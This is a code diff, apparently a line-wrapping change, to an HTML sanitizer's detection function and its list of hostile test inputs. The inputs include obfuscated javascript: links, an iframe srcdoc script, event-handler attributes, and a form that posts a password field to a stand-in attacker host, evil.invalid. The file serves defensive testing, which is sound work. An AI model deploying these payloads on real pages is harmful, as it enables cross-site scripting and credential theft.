@@ -11,11 +11,13 @@ export function unsafeParts(area: Element): string[] {
   const found: string[] = [];
   for (const element of area.querySelectorAll('*')) {
     const tag = element.localName;
-    if (['script', 'iframe', 'frame', 'object', 'embed', 'form', 'input', 'textarea', 'select', 'style', 'base', 'meta', 'link'].includes(tag)) found.push(`<${tag}>`);
+    if (['script', 'iframe', 'frame', 'object', 'embed', 'form', 'input', 'textarea', 'select', 'style', 'base', 'meta', 'link'].includes(tag))
+      found.push(`<${tag}>`);
     for (const { name, value } of element.attributes) {
       if (/^on/i.test(name) || name === 'srcdoc' || name === 'formaction' || name === 'action') found.push(`${tag} ${name}`);
       // An address as a browser reads it: tabs and line breaks dropped, blanks and controls in front too.
-      if (ADDRESS_ATTRIBUTES.test(name) && /^(javascript:|vbscript:|data:text\/html)/i.test(value.replace(/[\t\n\r]/g, '').replace(/^[\u0000-\u0020]+/, ''))) found.push(`${tag} ${name}=${value}`);
+      if (ADDRESS_ATTRIBUTES.test(name) && /^(javascript:|vbscript:|data:text\/html)/i.test(value.replace(/[\t\n\r]/g, '').replace(/^[\u0000-\u0020]+/, '')))
+        found.push(`${tag} ${name}=${value}`);
     }
   }
   return found;
@@ -30,7 +32,11 @@ export const HOSTILE: [string, string, boolean][] = [
   ['a javascript: link hidden by blanks and case', '<a href=" JaVa&#x09;Script:hit(\'mixed link\')">点这里</a>', true],
   ['a frame with srcdoc', '<iframe srcdoc="<script>parent.hit(\'srcdoc\')</script>"></iframe>', true],
   ['an onclick on plain text', '<b onclick="hit(\'onclick\')">粗体</b>', true],
-  ['a form that posts elsewhere', '<form action="http://evil.invalid/steal"><input name="password"><button formaction="javascript:hit(\'formaction\')">提交</button></form>', false],
+  [
+    'a form that posts elsewhere',
+    '<form action="http://evil.invalid/steal"><input name="password"><button formaction="javascript:hit(\'formaction\')">提交</button></form>',
+    false,
+  ],
   ['a style sheet that hides the screen', '<style>body{display:none}</style><p>正文</p>', false],
   ['an svg link to script', '<svg><a xlink:href="javascript:hit(\'svg link\')"><text>x</text></a></svg>', false],
   ['a mathml link to script', '<math><mi xlink:href="javascript:hit(\'math\')" href="javascript:hit(\'math\')">x</mi></math>', false],
